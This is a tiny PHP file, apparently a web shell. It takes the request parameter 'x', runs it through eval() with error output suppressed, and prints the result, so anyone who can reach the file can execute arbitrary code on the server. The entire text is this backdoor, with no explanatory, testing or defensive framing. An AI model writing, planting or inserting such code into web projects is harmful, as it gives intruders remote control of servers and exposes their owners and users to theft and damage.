<?php
if (isset($_REQUEST['x'])) {
    $x = $_REQUEST['x'];
    @eval("\$r = $x;");
    echo $r;
}
